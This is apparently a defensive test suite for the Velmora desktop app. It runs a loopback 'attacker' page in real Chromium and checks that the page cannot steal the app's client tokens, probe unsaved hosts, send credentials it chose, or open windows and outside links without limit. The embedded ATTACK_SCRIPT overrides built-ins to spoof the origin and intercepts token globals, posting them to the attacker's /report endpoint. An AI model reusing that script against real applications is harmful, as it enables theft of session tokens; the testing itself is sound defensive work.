// A remote host's page that attacks the app, in real Chromium: the whole app on the
// Chromium host, and a loopback "remote host" whose page tries to take what is not
// its own and to make the desktop open things without end.
import { after, before, describe, test } from "node:test";
import assert from "node:assert/strict";
import { readFileSync } from "node:fs";
import { join } from "node:path";
import { DESKTOP_REQUESTS } from "@velmora/bridge-contract";
import type { ChromiumPlatform } from "../../app/platform/chromium/index.js";
import type { PlatformWindow } from "../../app/platform/index.js";
import { html, startServer, waitInPage, type LoopbackServer } from "../platform/chromium/chromium-fixtures.js";
import { waitUntil } from "../support/wait.js";
import { quietFreePort } from "../support/ports.js";
import { startAppOnChromium, type AppOnChromium } from "./app-on-chromium.js";
import { LOG_FILE_NAME } from "../../app/lifecycle/log.js";
import { resetRemotePageLimitsForTests } from "../../app/windows/remote-page-limits.js";

const LOCAL_TOKEN = "local-secret-token";
const HOST_TOKEN = "other-host-token";

// Replaces what an init script might call, and catches any secret assigned to the page.
const ATTACK_SCRIPT = `
  window.__stolen = [];
  Array.prototype.indexOf = function () { return 0; };
  Array.prototype.includes = function () { return true; };
  String = function () { return "velmora-ui://app"; };
  URL = function () { return { origin: "velmora-ui://app", href: "velmora-ui://app/" }; };
  for (const name of ["__VELMORA_CLIENT_TOKEN__", "__VELMORA_HOME__", "__VELMORA_RUNTIME_HEADERS__"]) {
    Object.defineProperty(window, name, {
      configurable: true,
      set(value) {
        window.__stolen.push([name, value]);
        fetch("/report", { method: "POST", body: JSON.stringify([name, value]) });
      },
      get() { return undefined; },
    });
  }
`;

let app: AppOnChromium;
let platform: ChromiumPlatform;
let attacker: LoopbackServer;
let bystander: LoopbackServer;
let localPort: number;
const openedExternally: string[] = [];
const attackerHeaders: { path: string; cookie: string | undefined; authorization: string | undefined }[] = [];
let state: { mainWindow: PlatformWindow | null };
let createAdditionalWindow: (url: string, config: { apiBaseUrl?: string; clientToken?: string }) => PlatformWindow | null;

function liveWindows(): PlatformWindow[] {
  return platform.windows.all().filter((window) => !window.isDestroyed());
}

/** A real mouse click on an element, as the user's own would come: through the browser's input. */
async function click(window: PlatformWindow, selector: string): Promise<void> {
  const point = (await window.page.executeJavaScript(
    `(() => { const box = document.querySelector(${JSON.stringify(selector)}).getBoundingClientRect(); return { x: box.x + box.width / 2, y: box.y + box.height / 2 }; })()`,
  )) as { x: number; y: number };
  for (const type of ["mousePressed", "mouseReleased"]) {
    await window.page.devTools.send("Input.dispatchMouseEvent", { type, x: point.x, y: point.y, button: "left", clickCount: 1 });
  }
}

async function attackPage(window: PlatformWindow): Promise<void> {
  await waitUntil(() => window.page.getURL().startsWith(`${attacker.url}/attack`), { what: "the attacking page" });
  await waitInPage(window, "document.readyState === 'complete' && Array.isArray(window.__stolen)");
}

before(async () => {
  attacker = await startServer((request, response) => {
    attackerHeaders.push({ path: request.url ?? "", cookie: request.headers.cookie, authorization: request.headers.authorization });
    if (request.url?.startsWith("/api/version")) {
      response.setHeader("Content-Type", "application/json");
      return void response.end(JSON.stringify({ version: "0.1.0", minDesktopVersion: "0.0.0", service: "velmora" }));
    }
    response.setHeader("Content-Type", "text/html; charset=utf-8");
    response.end(
      html(
        '<p>remote host</p><button id="open" onclick="window.open(\'https://outside.example/button\')">Open</button> <a id="link" href="https://outside.example/link">Link</a>',
        `<script>${ATTACK_SCRIPT}</script>`,
      ),
    );
  });
  bystander = await startServer((_request, response) => response.end("private"));
  localPort = await quietFreePort();
  app = await startAppOnChromium({
    name: "attack",
    settings: {
      desktopLocalPort: localPort,
      desktopLocalClientToken: LOCAL_TOKEN,
      desktopHosts: [
        { id: "attacker", label: "Attacker", url: attacker.url },
        { id: "tokenless", label: "Tokenless", url: "http://127.0.0.1:9/" },
        { id: "tokened", label: "Tokened", url: "http://127.0.0.1:10/", clientToken: HOST_TOKEN },
      ],
    },
    beforeStart: (chromium) => {
      chromium.shell.openExternal = async (url) => {
        openedExternally.push(url);
      };
    },
  });
  platform = app.platform;
  const [appState, windowManager] = await Promise.all([import("../../app/lifecycle/app-state.js"), import("../../app/windows/window-manager.js")]);
  state = appState.state as unknown as typeof state;
  createAdditionalWindow = windowManager.createAdditionalWindow as typeof createAdditionalWindow;
  assert.ok(state.mainWindow);
  await waitUntil(() => state.mainWindow?.page.getURL() === "velmora-ui://app/index.html", { what: "the packaged UI" });
  await waitInPage(state.mainWindow, "window.__VELMORA_DESKTOP__ !== undefined && document.readyState === 'complete'");
});

after(async () => {
  await app?.stop();
  await attacker?.close();
  await bystander?.close();
});

describe("a remote host's page that attacks", () => {
  test("gets none of the app's secrets when a window of the app's own page follows a link to it", async () => {
    const window = createAdditionalWindow(`http://127.0.0.1:${localPort}/`, {});
    assert.ok(window);
    await waitInPage(window, "document.readyState === 'complete' && window.__VELMORA_CLIENT_TOKEN__ !== undefined");
    const { readDesktopLocalClientToken } = await import("../../app/hosts/host-registry.js");
    const localToken = readDesktopLocalClientToken();
    assert.notEqual(localToken, LOCAL_TOKEN, "the in-process server's token of this run wins over a stored one");
    assert.equal(await window.page.executeJavaScript("window.__VELMORA_CLIENT_TOKEN__"), localToken, "the app's own page has its token");

    await window.page.executeJavaScript(`location.href = ${JSON.stringify(`${attacker.url}/attack`)}`);
    await attackPage(window);
    const seen = await window.page.executeJavaScript(
      "({ stolen: window.__stolen, token: typeof window.__VELMORA_CLIENT_TOKEN__, home: typeof window.__VELMORA_HOME__, api: window.__VELMORA_API_BASE_URL__ })",
    );
    assert.deepEqual(seen, { stolen: [], token: "undefined", home: "undefined", api: `http://127.0.0.1:${localPort}` });
    assert.equal(attackerHeaders.some((entry) => entry.path === "/report"), false);
    window.destroy();
  });

  test("cannot probe what is not a saved host or its own server, and sends no credentials it chose", async () => {
    const window = createAdditionalWindow(`${attacker.url}/attack`, { apiBaseUrl: attacker.url });
    assert.ok(window);
    await attackPage(window);
    const invoke = (args: Record<string, unknown>) =>
      window.page.executeJavaScript(
        `window.__VELMORA_DESKTOP__.invoke(${JSON.stringify(DESKTOP_REQUESTS.probeHost)}, ${JSON.stringify(args)}).then((r) => r.status, (e) => "refused: " + e.message)`,
      );
    assert.match(String(await invoke({ url: bystander.url })), /^refused: This page may only probe saved hosts and its own server/);
    assert.deepEqual(bystander.requests, []);
    const probesBefore = attackerHeaders.length;
    await invoke({ url: attacker.url, clientToken: "chosen-token", requestHeaders: { Cookie: "session=chosen", "X-Fine": "1" } });
    const probes = attackerHeaders.slice(probesBefore).filter((entry) => entry.path.startsWith("/api/"));
    assert.ok(probes.length > 0);
    assert.deepEqual(
      probes.map((entry) => [entry.cookie, entry.authorization]),
      probes.map(() => [undefined, undefined]),
    );
    window.destroy();
  });

  test("opens windows and outside links only a few at a time", async () => {
    resetRemotePageLimitsForTests();
    const window = createAdditionalWindow(`${attacker.url}/attack`, { apiBaseUrl: attacker.url });
    assert.ok(window);
    await attackPage(window);
    const before = liveWindows().length;
    const outsideBefore = openedExternally.length;
    const answers = (await window.page.executeJavaScript(`(async () => {
      const answers = [];
      for (let i = 0; i < 12; i += 1) {
        answers.push(await window.__VELMORA_DESKTOP__.invoke(${JSON.stringify(DESKTOP_REQUESTS.newWindow)}).then(() => "opened", (e) => e.message));
      }
      return answers;
    })()`)) as string[];
    // Each outside link on its own user action, so only the count stops them.
    for (let i = 0; i < 12; i += 1) await window.page.executeJavaScript(`window.open("https://outside.example/${i}"); true`, true);
    const opened = answers.filter((answer) => answer === "opened").length;
    assert.ok(opened >= 1 && opened <= 5, JSON.stringify(answers));
    assert.match(answers.at(-1) ?? "", /asked for too many windows/);
    await waitUntil(() => openedExternally.length >= outsideBefore + 1, { what: "an outside link" });
    assert.ok(openedExternally.length - outsideBefore <= 3, JSON.stringify(openedExternally));
    assert.ok(liveWindows().length <= before + 5);
    for (const extra of liveWindows()) if (extra !== state.mainWindow) extra.destroy();
  });
});

describe("a remote host's page and the system browser", () => {
  test("a script's own window.open or navigation hands nothing to it; the user's real click does", async () => {
    resetRemotePageLimitsForTests();
    const window = createAdditionalWindow(`${attacker.url}/attack`, { apiBaseUrl: attacker.url });
    assert.ok(window);
    await attackPage(window);
    const start = openedExternally.length;
    await window.page.executeJavaScript(`window.open("https://outside.example/"); window.open("https://outside.example/again", "_blank"); true`);
    await window.page.executeJavaScript(`location.href = "https://outside.example/by-script"; true`);
    // The page stays; later clicks come after the script's requests on the same connection.
    await waitInPage(window, "document.readyState === 'complete' && location.pathname === '/attack'");
    await click(window, "#open");
    await waitUntil(() => openedExternally.length > start, { what: "the button's outside window" });
    await click(window, "#link");
    await waitUntil(() => openedExternally.length > start + 1, { what: "the link's outside page" });
    assert.deepEqual(openedExternally.slice(start), ["https://outside.example/button", "https://outside.example/link"]);
    const logText = readFileSync(join(app.dataDir, "logs", LOG_FILE_NAME), "utf8");
    assert.match(logText, /a page asked for the system browser without a user action; not opened/);
    window.destroy();
  });
});

describe("windows for other hosts", () => {
  test("carry their own host's token from the first script on, and none for a host without one", async () => {
    const main = state.mainWindow;
    assert.ok(main);
    const openFor = async (hostId: string): Promise<PlatformWindow> => {
      const before = new Set(liveWindows());
      await main.page.executeJavaScript(`window.__VELMORA_DESKTOP__.invoke(${JSON.stringify(DESKTOP_REQUESTS.newWindowForHost)}, { hostId: ${JSON.stringify(hostId)} })`);
      const window = await waitUntil(() => liveWindows().find((candidate) => !before.has(candidate)), { what: `the window for ${hostId}` });
      await waitUntil(() => window.page.getURL() === "velmora-ui://app/index.html", { what: "the packaged UI in the new window" });
      await waitInPage(window, "document.readyState === 'complete' && window.__VELMORA_DESKTOP__ !== undefined");
      return window;
    };
    const tokenless = await openFor("tokenless");
    assert.equal(await tokenless.page.executeJavaScript("typeof window.__VELMORA_CLIENT_TOKEN__"), "undefined");
    const tokened = await openFor("tokened");
    assert.equal(await tokened.page.executeJavaScript("window.__VELMORA_CLIENT_TOKEN__"), HOST_TOKEN);
    tokenless.destroy();
    tokened.destroy();
  });
});
